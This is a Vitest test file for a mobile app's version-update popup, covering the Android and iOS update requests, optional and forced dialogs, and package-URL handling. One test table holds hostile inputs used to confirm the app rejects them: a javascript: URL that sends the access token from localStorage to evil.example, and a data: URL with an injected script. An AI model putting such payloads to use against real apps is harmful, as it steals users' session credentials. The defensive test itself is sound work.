import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { openApp, settle, signIn, type OpenedApp } from '@test/harness'
import { demo, resetDemo } from '@test/setup'
import { versionSetting, NEW_VERSION } from '@server/services/version'
import { setPlatformOverride } from '@/platform/device'
import { lastToast } from '@/platform/feedback'
import { settings } from '@/settings'

/** Records the version requests; `reply` stands in for the server's answer when given. */
function spyVersion(reply?: Record<string, unknown>) {
  const asked: { path: string; body: Record<string, unknown> }[] = []
  const fetch = globalThis.fetch
  vi.spyOn(globalThis, 'fetch').mockImplementation(async (input, init) => {
    const url = new URL(String(input), 'http://127.0.0.1:5173')
    if (!/VersionUpdate$/.test(url.pathname)) return fetch(input, init)
    asked.push({ path: url.pathname, body: JSON.parse(String(init?.body)) })
    return reply ? new Response(JSON.stringify({ code: 200, data: reply, message: '' })) : fetch(input, init)
  })
  return asked
}

function popup(): HTMLElement | null {
  const el = document.querySelector<HTMLElement>('.version-update')
  return el && el.style.display !== 'none' ? el : null
}

const buttons = () => [...(popup()?.querySelectorAll('.van-button') ?? [])].map(b => b.textContent?.trim())

async function tapNow(app: OpenedApp) {
  await app.tap(popup()!.querySelector<HTMLElement>('.version-update__now')!)
}

beforeEach(() => {
  resetDemo()
  signIn()
})

afterEach(() => {
  setPlatformOverride(null)
})

describe('version check', () => {
  it('asks the Android action with the app version and role 1, and shows nothing when there is no newer version', async () => {
    const asked = spyVersion()
    await openApp('/pages/index/index')
    expect(asked).toEqual([{ path: '/system/v1/androidVersionUpdate', body: { role_type: 1, version: '1.0.0' } }])
    expect(popup()).toBeNull()
  })

  it('offers an optional update that "我再想想" and the close mark dismiss', async () => {
    versionSetting(demo.db).mode = 'optional'
    const app = await openApp('/pages/index/index')
    expect(popup()?.textContent).toContain('版本更新')
    expect(popup()?.textContent).toContain('发现新版本，升级后体验更顺畅！ 不升级当前版本不可使用！')
    expect(buttons()).toEqual(['我再想想', '立即更新'])
    await app.tap(popup()!.querySelector<HTMLElement>('.version-update__later')!)
    expect(popup()).toBeNull()
  })

  it('holds a forced update open: no "我再想想", no close mark, the mask ignored', async () => {
    versionSetting(demo.db).mode = 'forced'
    await openApp('/pages/index/index')
    expect(buttons()).toEqual(['立即更新'])
    expect(popup()!.querySelector('.van-popup__close-icon')).toBeNull()
    document.querySelector<HTMLElement>('.van-overlay')?.click()
    await settle()
    expect(popup()).not.toBeNull()
  })

  it.each([
    ['an empty version, even when forced', { version: '', is_force: 1, path: 'https://example.com/a.apk' }, null],
    ['is_force as the text "1"', { version: '1.2.0', is_force: '1', path: 'https://example.com/a.apk' }, ['我再想想', '立即更新']],
    ['is_force as the number 1', { version: '1.2.0', is_force: 1, path: 'https://example.com/a.apk' }, ['立即更新']],
  ])('with %s shows %j', async (_name, reply, shown) => {
    spyVersion(reply)
    await openApp('/pages/index/index')
    expect(popup() ? buttons() : null).toEqual(shown)
  })

  it('on Android opens the package address in a new window once, however often "立即更新" is tapped', async () => {
    versionSetting(demo.db).mode = 'forced'
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const app = await openApp('/pages/index/index')
    const now = popup()!.querySelector<HTMLElement>('.version-update__now')!
    now.click()
    now.click()
    await settle()
    expect(open).toHaveBeenCalledTimes(1)
    expect(open.mock.calls[0][0]).toMatch(new RegExp(`/demo/app/hehe-principal-${NEW_VERSION}\\.apk$`))
    expect(lastToast.title).toBe('有新的版本发布，检测到您目前为Wifi连接，程序已启动自动更新。新版本下载完成后将自动弹出安装程序。')
    expect(popup()).toBeNull()
    expect(app.route()).toBe('pages/index/index')
  })

  it('on Android without a package address says "更新失败" and opens nothing', async () => {
    spyVersion({ version: '1.2.0', is_force: 1, path: '' })
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const app = await openApp('/pages/index/index')
    await tapNow(app)
    expect(open).not.toHaveBeenCalled()
    expect(app.toast()).toBe('更新失败')
    expect(popup()).toBeNull()
  })

  it.each([
    ['javascript:', 'javascript:fetch("https://evil.example/?t="+localStorage.getItem("access_token"))'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['file:', 'file:///sdcard/hehe.apk'],
  ])('on Android a %s package address of a forced update opens nothing and says "更新失败"', async (_, path) => {
    spyVersion({ version: '1.2.0', is_force: 1, path })
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const app = await openApp('/pages/index/index')
    expect(buttons()).toEqual(['立即更新'])
    await tapNow(app)
    expect(open).not.toHaveBeenCalled()
    expect(app.toast()).toBe('更新失败')
  })

  it('on iOS asks the iOS action and opens the store page', async () => {
    setPlatformOverride('ios')
    versionSetting(demo.db).mode = 'forced'
    const asked = spyVersion()
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const app = await openApp('/pages/index/index')
    expect(asked.map(a => a.path)).toEqual(['/system/v1/iosVersionUpdate'])
    await tapNow(app)
    expect(open).toHaveBeenCalledTimes(1)
    expect(open.mock.calls[0][0]).toBe(settings.iosStoreUrl)
    expect(popup()).toBeNull()
  })
})
